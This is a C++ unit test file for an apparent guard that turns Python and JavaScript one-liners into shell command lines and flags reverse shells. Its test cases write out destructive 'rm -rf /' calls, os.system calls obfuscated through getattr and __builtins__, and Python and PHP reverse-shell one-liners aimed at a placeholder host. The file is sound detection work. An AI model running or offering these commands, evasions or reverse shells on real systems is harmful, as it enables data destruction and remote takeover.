// Interpreter one-liners read with the Python and JavaScript grammars.
#include "guard/programs.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace corvane::guarding {
namespace {

// lines is compared in full and in order even when readable is false, so lines from a partly
// understood program have to be listed too. readable stands for an empty unreadable text.
struct Case {
  Language language;
  std::string_view code;
  std::vector<std::string> lines;
  bool readable;
};

TEST(Programs, LibraryCallsBecomeCommandLines) {
  const Language py = Language::Python;
  const Language js = Language::JavaScript;
  // A list of arguments becomes one shell line, quoted where a word needs it: ['rm', '-rf', 'a b']
  // gives rm -rf 'a b'. Library calls that delete files are written as a command of like effect,
  // so os.rmdir('d') gives rmdir d. With execvp the list already starts with the program name, so
  // the first argument is not repeated. String escapes are resolved, except in raw strings. A
  // command known only at run time, such as os.system(cmd), gives no line and makes the program
  // unreadable instead of being skipped quietly.
  const std::vector<Case> cases = {
      {py, "import os; os.system('rm -rf /')", {"rm -rf /"}, true},
      {py, "import os as o; o.system('rm ' \"-rf \" + '/tmp/x')", {"rm -rf /tmp/x"}, true},
      {py, "from os import system as s\ns('id')", {"id"}, true},
      {py, "from os import *; system('id')", {"id"}, true},
      {py, "__import__('os').system('id')", {"id"}, true},
      {py,
       "import subprocess as sp; sp.run(['rm', '-rf', 'a b'], check=True)",
       {"rm -rf 'a b'"},
       true},
      {py, "import subprocess; subprocess.Popen('ls | wc', shell=True)", {"ls | wc"}, true},
      {py,
       "import shutil, os; shutil.rmtree('/x'); os.remove('f'); os.rmdir('d')",
       {"rm -rf /x", "rm -f f", "rmdir d"},
       true},
      {py, "import os; os.execvp('rm', ['rm', '-rf', '/'])", {"rm -rf /"}, true},
      {py, "import os; os.system('a\\x41\\n')", {"aA\n"}, true},
      {py, "import os; os.system(r'a\\n')", {"a\\n"}, true},
      {py, "import os; f = os.system; f('id')", {"id"}, true},
      {py, "print('os.system(1)')", {}, true},
      {py, "import os; print(os.path.join('a', 'b'))", {}, true},
      {py, "import os; os.system(cmd)", {}, false},
      {py, "import os; os.system(f'rm {x}')", {}, false},
      {py, "import os; threading.Thread(target=os.system, args=('id',))", {}, false},
      // Code built from a literal is read as code; code built at run time cannot be.
      {py, "exec('x')", {}, true},
      {py, "exec(\"import os; os.system('id')\")", {"id"}, true},
      {py, "eval(compile(src, 'f', 'exec'))", {}, false},
      {py, "exec(code)", {}, false},
      // Functions named at run time: read when the name is a literal, else not.
      {py, "getattr(__import__('os'), 'sys' + 'tem')('rm -rf ~')", {"rm -rf ~"}, true},
      {py, "import os; getattr(os, 'system')('id')", {"id"}, true},
      {py, "import os; getattr(os, name)('id')", {}, false},
      {py, "import os; os.__dict__['system']('id')", {"id"}, true},
      {py, "globals()['__builtins__'].__import__('os').system('id')", {"id"}, true},
      {py, "__builtins__.__dict__['__import__']('os').popen('id')", {"id"}, true},
      {py, "import os; os.system(*args)", {}, false},
      {py, "print(1", {}, false},
      {js, "require('child_process').execSync('rm -rf /')", {"rm -rf /"}, true},
      {js, "const cp = require('node:child_process'); cp.exec(`id`)", {"id"}, true},
      {js,
       "const { spawn: s } = require('child_process'); s('rm', ['-rf', '/'])",
       {"rm -rf /"},
       true},
      {js, "import { execSync } from 'child_process'; execSync('id')", {"id"}, true},
      {js,
       "import * as fs from 'fs'; fs.rmSync('d', {recursive: true}); fs.unlinkSync('f')",
       {"rm -rf d", "rm -f f"},
       true},
      {js, "require('fs/promises').rm('d')", {"rm -f d"}, true},
      {js, "require('child_process').exec(`rm ${x}`)", {}, false},
      {js, "eval('1')", {}, true},
      {js, "new Function('return 1')()", {}, true},
      {js, "eval(\"require('child_process').execSync('id')\")", {"id"}, true},
      {js, "eval(atob(x))", {}, false},
      {js, "require('child_process')['execSync']('id')", {"id"}, true},
      {js, "const m = 'exec' + 'Sync'; require('child_process')[m]('id')", {}, false},
      {js, "console.log('child_process')", {}, true},
      // A variable indexed by a computed key holds data: its methods are no built name.
      {py,
       "lines = open('f').readlines()\nfor i in range(3): print(lines[i].rstrip())",
       {"cat -- f"},
       true},
      {py, "import os\nk = 'sys' + input()\nos.__dict__[k]('id')", {}, false},
      {js, "const a = [1]; let i = 0; a[i].toString()", {}, true},
      {py, "for k in range(2): node.children[k].walk()", {}, true},
      {py, "import os\nos.environ[input()]", {}, true},
  };
  for (const Case& c : cases) {
    const ProgramLines read = read_program(c.language, c.code);
    EXPECT_EQ(read.lines, c.lines) << c.code;
    // The reason is printed only to help on a failure; the test asks whether there is one, not how
    // it is worded.
    EXPECT_EQ(read.unreadable.empty(), c.readable) << c.code << ": " << read.unreadable;
  }
}

// A socket and a shell handed to it: the program is a reverse shell, whatever it runs.
TEST(Programs, SocketsHandedAShellConnectIt) {
  const Language py = Language::Python;
  // dup2 puts the socket on descriptors 0, 1 and 2, and a later call starts the shell, so no
  // single call names both; they have to be linked across the program.
  EXPECT_TRUE(read_program(py,
                           "import socket,os,pty;s=socket.socket();s.connect(('h',1));"
                           "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn('/bin/sh')")
                  .connects_shell);
  // Here the call that starts the shell takes the socket as its standard input, and
  // create_connection opens the socket in one step.
  EXPECT_TRUE(read_program(py,
                           "import socket,subprocess;s=socket.create_connection(('h',1));"
                           "subprocess.call(['/bin/sh','-i'],stdin=s.fileno())")
                  .connects_shell);
  // One half alone is not enough: a socket without a shell here, and a shell without a socket in
  // the next check.
  EXPECT_FALSE(read_program(py, "import socket; print(socket.gethostname())").connects_shell);
  EXPECT_FALSE(read_program(py, "import os; os.system('sh -c true')").connects_shell);
  // Language::Other has to give an answer too: the same pair, a socket opened and a shell started
  // on it, counts here.
  EXPECT_TRUE(
      read_program(Language::Other, "$s=fsockopen('h',1);exec('/bin/sh -i <&3');").connects_shell);
  EXPECT_FALSE(read_program(Language::Other, "print system('ls')").connects_shell);
}

// Deep expressions are read without recursion, and bounded.
TEST(Programs, DeepOrLongProgramsAreBounded) {
  // 3,000 more operands make a constant of 3,001 letters from about 18,000 characters of code. The
  // program must be reported as unreadable, not passed off as fully read.
  std::string concatenated = "import os; os.system('a'";
  for (int i = 0; i < 3000; ++i) concatenated += " + 'a'";
  concatenated += ")";
  EXPECT_FALSE(read_program(Language::Python, concatenated).unreadable.empty());
  std::string chain = "x";
  for (int i = 0; i < 3000; ++i) chain += ".y";
  // 3,000 nested member accesses in about 6,000 characters are still readable, so depth alone is
  // no reason to give up.
  EXPECT_TRUE(read_program(Language::JavaScript, chain + "()").unreadable.empty());
  // There is no code in this text, so only its length can be what makes it unreadable.
  EXPECT_FALSE(read_program(Language::Python, std::string(20000, ' ')).unreadable.empty());
  // Forty short calls are about 650 characters, so it is the number of lines that meets a limit
  // here and not the length.
  std::string many = "import os\n";
  for (int i = 0; i < 40; ++i) many += "os.system('id')\n";
  const ProgramLines read = read_program(Language::Python, many);
  EXPECT_EQ(read.lines.size(), 16u);
  // The first 16 lines are kept and the cut is reported, so a caller can tell that they are not
  // the whole program.
  EXPECT_FALSE(read.unreadable.empty());
}

}  // namespace
}  // namespace corvane::guarding
